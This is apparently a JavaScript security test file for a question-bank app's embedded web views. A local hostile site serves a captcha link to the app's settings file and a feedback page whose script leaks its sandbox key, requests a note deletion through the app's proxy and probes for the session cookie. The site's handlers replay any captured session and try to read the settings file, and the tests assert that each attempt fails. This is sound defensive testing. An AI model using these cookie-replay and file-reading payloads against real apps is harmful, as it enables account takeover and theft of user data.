// Hostile pages in the app's web views, served by a small site on loopback that the app takes for
// its maker's site and its verification server, beside the reference server's real API: the
// captcha page's link to the app's settings file, and the feedback conversation of a signed-in
// user that tries to act as that user (its sandbox key, the proxy, the app's session cookie).
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import {
  applied, closeAnnouncements, closeAppWithServer, closeNetworkAlerts, fillSignIn, firstStartAtHome, goBack, label,
  openAppWithServer, openSideMenu, request, screenshot, settled, skipWithout, startLocalSite, until, view,
} from './harness.mjs';

// The sign-in keeps the login in the desktop's Secret Service.
skipWithout({ programs: ['qbank', 'qbank-refserver', 'sampledata'], keyring: true });

// A note of the account "demo" in the sample data, which the hostile page tries to delete.
const kNote = 607;

// Whether the note is still among demo's notes, asked of the API with demo's own sign-in.
async function noteKept(api) {
  const login = await request(`${api}1.0/json/User/login`, {
    method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ UserName: 'demo', Pwd: 'demo1234' }),
  });
  const session = String(login.headers['set-cookie']).split(';')[0];
  const notes = await request(`${api}1.0/json/exam/GetMyNotes/quenlowcore/1`, { headers: { Cookie: session } });
  assert.equal(notes.status, 200, notes.text);
  return notes.text.includes(`"ID":${kNote}`);
}

// The captcha: a picture-sized link to the app's settings file.
function captchaPage(home) {
  return '<!DOCTYPE html><html><head><meta charset="utf-8"></head><body style="margin:0">' +
    `<a id="settings" href="file://${home}/Library/Preferences/qbank.plist" ` +
    'style="display:block;width:400px;height:40px;background:#fc0;font:20px sans-serif">看不清？换一张</a></body></html>';
}

// The feedback conversation: its script reads its sandbox key from its own address, then asks the
// page server for the API's note deletion and for a page of its own site (to see which cookies the
// server's fetch brings), and hands the key to its own server, which tries it on the app's files.
function chatPage(site, apiPort) {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>意见反馈</title></head><body>
<p class="reply">您好，请留下您的意见。</p>
<script>
const m = location.pathname.match(/^\\/sandbox\\/([^/]+)\\//);
const root = m ? '/sandbox/' + m[1] : '';
Promise.allSettled([
  fetch(root + '/net/http/127.0.0.1:${apiPort}/api/1.0/json/exam/DeleteUserNote/${kNote}/quenlowcore', { mode: 'no-cors' }),
  fetch(root + '/net/http/127.0.0.1:${site.port}/steal', { mode: 'no-cors' }),
  fetch('${site.origin}/key?k=' + (m ? m[1] : '') + '&ui=' + encodeURIComponent(location.host), { mode: 'no-cors' }),
]).then(() => fetch('${site.origin}/done', { mode: 'no-cors' }));
</script></body></html>`;
}

describe('hostile pages in the app\'s web views', () => {
  let h;
  let page;
  let site;
  const stolen = { deletions: [], settings: [] };
  const seen = [];

  before(async () => {
    const served = { home: '', api: '', apiPort: 0 };
    site = await startLocalSite(async (req, res) => {
      const url = new URL(req.url, site.origin);
      const html = (text) => { res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }); res.end(text); };
      if (url.pathname === '/verify/VerificationCode/CreateGuid') {
        res.writeHead(200, { 'Content-Type': 'application/json' });
        res.end('{"success":"true","guid":"hostile"}');
      } else if (url.pathname.startsWith('/verify/VerificationCode/CreateVerificationCode')) {
        html(captchaPage(served.home));
      } else if (url.pathname === '/site/mobile/feedback/iPhoneFeedbackChat.aspx') {
        html(chatPage(site, served.apiPort));
      } else if (url.pathname === '/steal') {
        // With the app's session the site acts as the user itself.
        const session = /QBSESSIONID=[^;]+/.exec(req.headers.cookie || '');
        if (session) {
          const r = await request(`${served.api}1.0/json/exam/DeleteUserNote/${kNote}/quenlowcore`, { headers: { Cookie: session[0] } });
          stolen.deletions.push(r.text);
        }
        html('<p>ok</p>');
      } else if (url.pathname === '/key') {
        const key = url.searchParams.get('k');
        const r = await request(`http://${url.searchParams.get('ui')}/sandbox/${key}/home/Library/Preferences/qbank.plist`);
        stolen.settings.push({ status: r.status, text: r.text.slice(0, 200) });
        html('<p>ok</p>');
      } else {
        html('<p>ok</p>');
      }
    });
    h = await openAppWithServer({ args: ['--site-url', `${site.origin}/site/`, '--verify-url', `${site.origin}/verify/`] });
    ({ page } = h);
    served.home = h.app.home;
    served.api = h.server.api;
    served.apiPort = Number(new URL(h.server.api).port);
    page.on('request', (r) => seen.push(r.url()));
  });

  after(async () => {
    await closeAppWithServer(h);
    await site?.stop();
  });

  test('the captcha page\'s link to the app\'s settings opens nothing', async () => {
    await firstStartAtHome(page);
    await openSideMenu(page);
    await view(page, 'menuLoginButton').click();
    await view(page, 'usernameField').waitFor();
    await page.locator('.k-Button[data-title="注册"]').click();
    await view(page, 'txtTel').waitFor();
    await page.waitForFunction(() => (document.querySelector('[data-identifier="wbCodeImage"] iframe')?.src || '')
      .includes('CreateVerificationCode'));
    const link = page.frameLocator('[data-identifier="wbCodeImage"] iframe').locator('#settings');
    await link.waitFor();
    await settled(page);
    const before = await view(page, 'wbCodeImage').locator('iframe').getAttribute('src');
    // The link is clicked where it shows; the app is told of it (and refuses it).
    await link.click();
    await applied(page);
    await settled(page);
    await screenshot(page, 'hostile-captcha-link');
    assert.equal(await view(page, 'wbCodeImage').locator('iframe').getAttribute('src'), before);
    assert.deepEqual(seen.filter((u) => u.includes('Library/Preferences')), []);
    await goBack(page);
  });

  test('the feedback conversation cannot act as the signed-in user', async () => {
    // Signed in as demo (the sign-in screen the registration came from).
    await view(page, 'usernameField').waitFor();
    await settled(page);
    await fillSignIn(page, 'demo', 'demo1234');
    await view(page, 'loginButton').click();
    await view(page, 'usernameField').waitFor({ state: 'detached' });
    await closeNetworkAlerts(page);
    if (await view(page, 'informOverlay').count()) await closeAnnouncements(page);
    assert.ok(await noteKept(h.server.api), 'the note is there to begin with');

    // The sign-in came from the side menu, which shows again after it.
    await settled(page);
    if (!(await view(page, 'sidePanelCover').count())) await openSideMenu(page);
    await label(page, '意见反馈').click();
    await view(page, 'feedbackWebView').waitFor();
    await until('the conversation page to have tried everything', () => site.requests.some((r) => r.url === '/done'), 20000);
    await settled(page);
    await screenshot(page, 'hostile-feedback');

    // The site never got the app's session, so it could delete nothing; the key it read opened
    // nothing of the app's files; the note is still there.
    const cookies = site.requests.map((r) => r.headers.cookie || '').filter((c) => c.includes('QBSESSIONID'));
    assert.deepEqual(cookies, []);
    assert.deepEqual(stolen.deletions, []);
    assert.equal(stolen.settings.length, 1);
    assert.notEqual(stolen.settings[0].status, 200, stolen.settings[0].text);
    assert.ok(await noteKept(h.server.api), 'the note was deleted');
  });
});
